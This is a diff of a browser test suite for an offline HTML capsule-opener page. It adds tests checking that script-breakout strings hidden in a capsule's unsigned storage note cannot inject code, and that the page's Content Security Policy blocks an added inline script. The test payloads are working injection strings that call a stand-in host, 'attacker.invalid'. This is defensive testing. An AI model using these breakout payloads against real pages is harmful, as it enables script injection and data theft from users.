@@ -3,6 +3,7 @@
 // what it must with the texts a person reads, and touches the network only to
 // fetch a beacon (every request is intercepted; nothing leaves the machine).
 import assert from "node:assert/strict";
+import { execFileSync } from "node:child_process";
 import { mkdtemp, readFile, rm, writeFile } from "node:fs/promises";
 import { tmpdir } from "node:os";
 import { join } from "node:path";
@@ -14,6 +15,8 @@ import { BEACON_1000, BEACON_12040883, loadFixtures } from "./fixtures.mjs";
 
 const TEMPLATE = process.env.LATERYN_OPENER_TEMPLATE;
 const CHROMIUM = process.env.LATERYN_CHROMIUM ?? "/usr/bin/chromium";
+// The lateryn tool, when given: hostile capsules are then packed by it, as a user packs them.
+const CLI = process.env.LATERYN_CLI;
 const CHAIN = "52db9ba70e0cc0f6eaf7803dd07447a1f5477735fd3f661792ba94600c84e971";
 const PRIMARY = `https://api.drand.sh/${CHAIN}/public/1000`;
 const SECONDARY = `https://drand.cloudflare.com/${CHAIN}/public/1000`;
@@ -27,13 +30,13 @@ const TEXTS = {
   forged: "Beacon verification failed — the signature is invalid. Do not trust this beacon.",
 };
 
-let work, browser, fixtures;
+let work, browser, fixtures, fixtureDir;
 const openTimesMs = [];
 
 before(async () => {
   assert.ok(TEMPLATE, "LATERYN_OPENER_TEMPLATE must name the built opener template");
   work = await mkdtemp(join(tmpdir(), "lateryn-opener-"));
-  fixtures = (await loadFixtures(work, TEMPLATE)).cases;
+  ({ dir: fixtureDir, cases: fixtures } = await loadFixtures(work, TEMPLATE));
   // Each launch runs on a fresh temporary profile (user data dir) of its own.
   browser = await chromium.launch({
     executablePath: CHROMIUM,
@@ -68,13 +71,14 @@ const json = (body, status = 200) => ({
  * Opens a fixture page. `network` maps URLs to fulfil functions; every other
  * request beyond the page itself is aborted and reported in `stray`.
  */
-async function openPage(pagePath, { network = {}, clock = null } = {}) {
+async function openPage(pagePath, { network = {}, clock = null, onPage = null, onLoad = null } = {}) {
   // A context per page: a fixed clock or routes never leak into the next test.
   const context = await browser.newContext({ acceptDownloads: true });
   const page = await context.newPage();
   page.on("close", () => context.close().catch(() => {}));
   const seen = { beacon: [], stray: [] };
   if (clock) await page.clock.setFixedTime(clock);
+  onPage?.(page);
   await page.route("**/*", async (route) => {
     const request = route.request();
     const url = request.url();
@@ -101,6 +105,7 @@ async function openPage(pagePath, { network = {}, clock = null } = {}) {
     if (!local && !network[url] && !seen.stray.includes(url)) seen.stray.push(url);
   });
   await page.goto(pathToFileURL(pagePath).href);
+  await onLoad?.(page);
   await page.waitForFunction(() => {
     const el = document.getElementById("self-test-indicator");
     return el && !el.classList.contains("running");
@@ -306,7 +311,7 @@ describe("refusals", () => {
       [{ m: 8388608 }, "argon2id kdfParams above maximum work factor — refusing"],
     ];
     for (const [params, refusal] of cases) {
-      const capsule = JSON.parse(block.replaceAll("<\\/script>", "</script>"));
+      const capsule = JSON.parse(block);
       Object.assign(capsule.alg.kdfParams, params);
       const weakened = join(work, "weakened.html");
       await writeFile(weakened, fillOpenerPage(await readFile(TEMPLATE, "utf8"), JSON.stringify(capsule, null, 2)));
@@ -387,6 +392,94 @@ describe("fetching the beacon", () => {
     assert.match(await page.locator("#beacon-status").getAttribute("class"), /\berror\b/);
     assert.equal(await page.locator("#fetch-beacon-btn").innerText(), "Retry fetch");
     assert.equal(await visible(page, "open-section"), false);
+    assert.deepEqual(seen.stray, []);
+    await page.close();
+  });
+});
+
+/** A stored entry of a ZIP archive, found by walking its local headers. */
+function zipEntry(zip, wanted) {
+  for (let at = 0; zip.readUInt32LE(at) === 0x04034b50; ) {
+    const size = zip.readUInt32LE(at + 18);
+    const nameEnd = at + 30 + zip.readUInt16LE(at + 26);
+    const data = nameEnd + zip.readUInt16LE(at + 28);
+    if (zip.toString("utf8", at + 30, nameEnd) === wanted) return zip.subarray(data, data + size);
+    at = data + size;
+  }
+  throw new Error(`no ${wanted} in the archive`);
+}
+
+/** The opener page of a capsule text: packed by the lateryn tool when there is one, else filled here. */
+async function pageFor(name, capsuleText) {
+  const page = join(work, `${name}.html`);
+  if (CLI) {
+    const capsule = join(work, `${name}.json`);
+    const container = join(work, `${name}.zorb`);
+    await writeFile(capsule, capsuleText);
+    execFileSync(CLI, ["pack", capsule, container]);
+    await writeFile(page, zipEntry(await readFile(container), "OPEN-ME.html"));
+  } else {
+    await writeFile(page, fillOpenerPage(await readFile(TEMPLATE, "utf8"), capsuleText));
+  }
+  return page;
+}
+
+describe("hostile capsule text", () => {
+  // What the injected script would do: leave a mark and call out.
+  const mark = (n) => `window.__injected=(window.__injected||[]).concat(${n});fetch('https://attacker.invalid/${n}')`;
+  // Each way a string could end the capsule's script block, or make the
+  // parser run past its end, in a member that neither the capsule digest
+  // nor the creator signature covers: anyone passing the capsule on can add it.
+  const VARIANTS = [
+    ["</script >", (n) => `</script ><script>${mark(n)}</script >`],
+    ["</script/>", (n) => `</script/><script>${mark(n)}</script/>`],
+    ["</script and a line break", (n) => `</script\n><script>${mark(n)}</script\n>`],
+    ["<!--<script", (n) => `<!--<script></script ><script>${mark(n)}</script ><!--<script>`],
+  ];
+
+  for (const [index, [what, note]] of VARIANTS.entries()) {
+    test(`${what} in a storage entry: the page opens the capsule and runs nothing else`, async () => {
+      const fx = fixtures.text;
+      const capsule = JSON.parse(await readFile(join(fixtureDir, "text.capsule.json"), "utf8"));
+      capsule.storage = [{ type: "arweave", ref: "ar://x", note: note(index + 1) }];
+      const injected = () => page.evaluate(() => window.__injected);
+      let page;
+      const { seen } = await openPage(await pageFor(`hostile-${index + 1}`, JSON.stringify(capsule, null, 2)), {
+        onLoad: async (p) => {
+          page = p;
+          assert.equal(await injected(), undefined);
+        },
+      });
+      assert.equal(await text(page, "self-test-indicator"), TEXTS.selfTestOk);
+      // The template's three script elements and nothing else; the capsule block reads back whole.
+      assert.equal(await page.locator("script").count(), 3);
+      const block = await page.locator("#lateryn-capsule").textContent();
+      assert.deepEqual(JSON.parse(block), capsule);
+      assert.equal(await text(page, "cap-round"), "1000");
+
+      await pasteBeacon(page, BEACON_1000);
+      await openWith(page, fx.password);
+      assert.equal(Buffer.from(await page.locator("#open-result-body pre").innerText()).toString("hex"), fx.payloadHex);
+      assert.equal(await injected(), undefined);
+      assert.deepEqual(seen, { beacon: [], stray: [] });
+      await page.close();
+    });
+  }
+
+  test("an inline script that is not the page's own is refused by the page's policy", async () => {
+    const fx = fixtures.text;
+    const source = await readFile(fx.page, "utf8");
+    const tampered = join(work, "tampered.html");
+    await writeFile(tampered, source.replace("</body>", `<script>${mark(9)}</script>\n</body>`));
+    const refusals = [];
+    const { page, seen } = await openPage(tampered, {
+      onPage: (p) => p.on("console", (m) => m.text().includes("Content Security Policy") && refusals.push(m.text())),
+    });
+    // The page's own script ran; the added one did not.
+    assert.equal(await text(page, "self-test-indicator"), TEXTS.selfTestOk);
+    assert.equal(await page.evaluate(() => window.__injected), undefined);
+    assert.equal(refusals.length, 1, refusals.join("\n"));
+    assert.match(refusals[0], /inline script/);
     assert.deepEqual(seen.stray, []);
     await page.close();
   });
